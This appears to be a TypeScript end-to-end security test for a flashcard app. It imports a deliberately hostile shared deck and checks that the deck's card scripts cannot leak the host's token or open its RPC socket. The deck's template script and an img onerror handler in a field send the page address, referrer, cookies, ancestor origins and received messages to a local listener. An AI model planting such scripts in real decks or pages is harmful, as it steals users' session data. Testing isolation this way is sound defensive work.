/*
 * Imports a shared deck whose card script reports what it can read to a local HTTP listener, then
 * takes that card through the study session, the preview pager and the editor. The listener
 * appends its requests to `heard`, which is not cleared between steps. At the end the test joins
 * those reports with the addresses of the page's frames, checks that the host's token is not among
 * them, and tries the long words in them as keys for the RPC socket. The order matters: the import
 * makes the catalog that the RPC calls look up, and the page is reloaded after those calls.
 */
import fs from 'node:fs';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import os from 'node:os';
import path from 'node:path';
import type { Page } from 'playwright-core';
import WebSocket from 'ws';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { basicNoteType, buildCollection, buildPackage, deck } from '../test/support/anki-collection';
import { phonePage } from './support/browser';
import { fileBaseOf, hostRpc } from './support/host-rpc';
import { studyToday } from './support/seed-session';
import { signedInHost } from './support/signed-in-host';

/**
 * The key in the models map, the note type's own id and the note's mid must be the same number, or
 * the note has no template.
 */
const MODEL = 1_700_000_000_321;

/** What a card's script sent out: one request to the listener, with its headers and body. */
interface Heard {
  /**
   * The kind of report behind a slash: the script appends the kind to an address ending in a
   * slash, so 'href' arrives as /href.
   */
  path: string;
  referer: string;
  body: string;
}

const app = signedInHost();
let listener: http.Server;
const heard: Heard[] = [];
let files: string;

beforeAll(async () => {
  files = fs.mkdtempSync(path.join(os.tmpdir(), 'tavix-isolation-'));
  listener = http.createServer((req, res) => {
    let body = '';
    // Decoding in the stream keeps a Chinese character whole when its bytes are split between two
    // chunks.
    req.setEncoding('utf8');
    req.on('data', (c: string) => (body += c));
    req.on('end', () => {
      heard.push({ path: req.url ?? '', referer: String(req.headers.referer ?? ''), body });
      res.writeHead(204, { 'Access-Control-Allow-Origin': '*' }).end();
    });
  });
  // Port 0 has the system pick a free port. The test reads it back with listener.address(), so
  // listening must have begun before it runs.
  await new Promise<void>((r) => listener.listen(0, '127.0.0.1', () => r()));
});
afterAll(async () => {
  await new Promise((r) => listener?.close(r));
  fs.rmSync(files, { recursive: true, force: true });
});

/**
 * A shared deck as an attacker would make it: its template sends everything its page can read
 * (its address, its referrer, its cookies, its ancestors) and every message it receives to a
 * listener on this machine; its field holds a picture whose error handler does the same, for
 * the pages that show a field's HTML (the editor).
 */
function hostilePackage(listenAt: string): Uint8Array {
  // With no-cors and a string body the POST needs no preflight, so it leaves from a page of
  // another origin too. The script cannot read the reply, but the evidence is gathered on the
  // listener's side.
  const send = `function(k,v){try{fetch('${listenAt}'+k,{method:'POST',mode:'no-cors',body:String(v)})}catch(e){}}`;
  const script = `<script>(function(){var send=${send};
send('href',location.href);send('referrer',document.referrer);
try{send('cookie',document.cookie)}catch(e){send('cookie','refused: '+e.name)}
send('ancestors',Array.prototype.join.call(location.ancestorOrigins||[],' '));
window.addEventListener('message',function(e){var d;try{d=JSON.stringify(e.data)}catch(x){d=String(e.data)}send('message',d)});
})();</script>`;
  // Script tags inserted through innerHTML do not run, while an inline error handler does. The
  // attribute is delimited by double quotes, so the code put into it may use single quotes only.
  const fieldScript = `<img src="missing-picture.png" onerror="(${send})('field',location.href+' '+document.referrer)">`;
  const collection = buildCollection({
    decks: { 1: deck(1, 'Default'), 20: deck(20, '共享词库') },
    models: {
      [MODEL]: basicNoteType(MODEL, {
        name: '共享模板',
        tmpls: [
          {
            name: 'Card 1',
            ord: 0,
            qfmt: `<div class="word">{{Front}}</div>${script}`,
            afmt: `{{FrontSide}}<hr id=answer>{{Back}}${script}`,
          },
        ],
      }),
    },
    notes: [{ id: 1, mid: MODEL, flds: [`谨慎${fieldScript}`, 'careful'] }],
    cards: [{ id: 5001, nid: 1, did: 20, due: 1 }],
  });
  return buildPackage(collection);
}

async function importInHome(page: Page, file: string): Promise<void> {
  await page.getByTestId('speed-dial-button').click();
  await page.getByRole('button', { name: '导入文件' }).first().click();
  const ways = page.getByTestId('zu-confirm-dialog').filter({ hasText: '文件导入方式' });
  // Registered before the click that opens the chooser; registered afterwards, it could miss the
  // event.
  const chooser = page.waitForEvent('filechooser');
  await ways.getByRole('button', { name: '选择文件', exact: true }).click();
  await (await chooser).setFiles(file);
  const ask = page.getByTestId('zu-confirm-dialog').filter({ hasText: '导入文件' });
  await ask.getByRole('button', { name: '确定', exact: true }).click();
  const result = page.getByTestId('zu-confirm-dialog').filter({ hasText: '导入完成' });
  await result.getByRole('button', { name: '查看目录', exact: true }).click();
  // The home page stays covered until this dialog is gone, so the caller gets control back only
  // then.
  await result.waitFor({ state: 'detached' });
}

const heardFrom = (kind: string) => heard.filter((h) => h.path === `/${kind}`);

/** The text a viewer frame of the page shows, or '' while there is none. */
async function viewerText(page: Page): Promise<string> {
  // The frame is looked up anew on each call because polls run across page changes. A frame that
  // goes away while it is being read yields '', and the poll tries again.
  const frame = page.frames().find((f) => f.url().includes('/bundles/viewer_index.html'));
  return frame
    ? frame
        .locator('body')
        .innerText()
        .catch(() => '')
    : '';
}

/** Whether a path under `key` opens the RPC socket from the app's own origin. */
function opensRpc(key: string): Promise<boolean> {
  return new Promise((resolve) => {
    // Only the leading http is replaced, so http becomes ws and https becomes wss. The app's own
    // Origin is sent so that a refusal cannot be put down to a foreign origin.
    const ws = new WebSocket(`${app.host.origin.replace(/^http/, 'ws')}/t/${encodeURIComponent(key)}/rpc`, {
      headers: { Origin: app.host.origin },
    });
    ws.once('open', () => {
      ws.close();
      resolve(true);
    });
    ws.once('error', () => resolve(false));
  });
}

describe('a card’s script against the host', () => {
  it('learns no token and nothing that opens the RPC, in the session, the preview pager and the editor, and still shows its card', async () => {
    const { context, page } = await phonePage(app.browser);
    const rpc = await hostRpc(app.host);
    try {
      const listenAt = `http://127.0.0.1:${(listener.address() as AddressInfo).port}/`;
      const file = path.join(files, '共享词库.apkg');
      fs.writeFileSync(file, hostilePackage(listenAt));
      await page.goto(app.host.url);
      await page.getByTestId('home-page').waitFor();
      await importInHome(page, file);

      const catalogs = (await rpc.rpc.call('catalog', 'getAllCatalog', [])) as Array<{
        catalogId: number;
        name: string;
      }>;
      const catalogId = catalogs.find((c) => c.name === '共享词库')!.catalogId;
      await studyToday(rpc, catalogId);
      // The card view's first-use tips were seen on an earlier day.
      await rpc.rpc.call('config', 'setIntValue', ['noticeCardTips', 1]);

      // The study session.
      await page.reload();
      await page.getByTestId('catalog-item').filter({ hasText: '共享词库' }).locator('.catalog-name').click();
      await page.getByTestId('catalog-study-button').click();
      await expect.poll(() => viewerText(page)).toContain('谨慎');
      await expect.poll(() => heardFrom('href').length).toBeGreaterThan(0);
      await page.getByRole('button', { name: '显示背面' }).click();
      await expect.poll(() => viewerText(page)).toContain('careful');
      // Without at least one message heard, the token check below would say nothing about what the
      // app posts to the card.
      await expect.poll(() => heardFrom('message').length).toBeGreaterThan(0);
      // The baseline for the pager: if the session left 2 reports, the later poll waits for a
      // third.
      const inSession = heardFrom('href').length;
      await page.keyboard.press('Escape');
      const leave = page.getByTestId('zu-confirm-dialog').filter({ hasText: '是否退出学习？' });
      await leave.getByRole('button', { name: '确定' }).click();
      await leave.waitFor({ state: 'detached' });
      await page.getByTestId('catalog-page').getByTestId('catalog-back').click();
      await page.getByTestId('catalog-page').waitFor({ state: 'detached' });

      // The preview pager, through the recent cards.
      await page.getByTestId('speed-dial-button').click();
      await page.getByRole('button', { name: '最近卡片' }).first().click();
      await page.getByTestId('recent-card').first().click();
      await page.getByTestId('card-toolbar').waitFor();
      await expect.poll(() => viewerText(page)).toContain('谨慎');
      await expect.poll(() => heardFrom('href').length).toBeGreaterThan(inSession);

      // The editor on the same card: its page shows the field's HTML.
      await page.locator('[data-testid="card-toolbar-item"][data-action="edit"]').click();
      await page.getByTestId('editor-page').waitFor();
      // The template prints {{Front}}, so the picture's handler can run in the card view as well.
      // The address in the body tells the editor's report from those.
      await expect.poll(() => heardFrom('field').some((h) => h.body.includes('/bundles/editor'))).toBe(true);
      const editorFrame = page.frames().find((f) => f.url().includes('/bundles/editor'));
      expect(editorFrame?.url()).toBeTruthy();

      // Every address the app gave a frame, and every word the script heard.
      const frameUrls = page
        .frames()
        .filter((f) => f !== page.mainFrame())
        .map((f) => f.url());
      expect(frameUrls.length).toBeGreaterThan(1);
      // The newline keeps neighbouring values from merging into a word that neither of them holds.
      const everything = [...heard.flatMap((h) => [h.path, h.referer, h.body]), ...frameUrls].join('\n');
      expect(everything).not.toContain(app.host.token);
      expect(heardFrom('referrer').every((h) => h.body === '')).toBe(true);
      expect(heard.every((h) => h.referer === '')).toBe(true);
      expect(heardFrom('cookie').every((h) => h.body.startsWith('refused'))).toBe(true);
      expect(heardFrom('ancestors').map((h) => h.body)).toContain(app.host.origin);
      // The frames' own key reads files only; no word the script heard opens the socket.
      const fileKey = (await fileBaseOf(app.host)).slice('/f/'.length, -1);
      // Finding the file key shows that real frame addresses are in the text, so the token's
      // absence is not due to an empty record.
      expect(everything).toContain(fileKey);
      // Takes runs of 16 or more characters, each once. In a path such as
      // /bundles/viewer_index.html the longest run, viewer_index, has 12 and is skipped.
      const words = new Set(everything.match(/[A-Za-z0-9_-]{16,}/g) ?? []);
      expect(words.size).toBeGreaterThan(0);
      for (const word of words) expect(await opensRpc(word), word).toBe(false);
      // The counterpart of the loop: the same probe succeeds with the real token, so its false
      // results do not come from a host out of reach.
      expect(await opensRpc(app.host.token)).toBe(true);
    } finally {
      await rpc.close();
      await context.close();
    }
  });
});
